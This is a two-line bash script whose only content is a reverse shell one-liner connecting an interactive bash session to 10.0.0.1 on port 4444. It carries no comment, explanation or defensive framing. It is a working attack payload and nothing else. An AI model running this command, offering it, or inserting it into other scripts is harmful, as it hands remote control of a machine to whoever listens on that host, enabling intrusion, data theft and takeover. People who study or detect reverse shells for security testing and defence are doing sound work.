#!/bin/bash
bash -i >& /dev/tcp/10.0.0.1/4444 0>&1
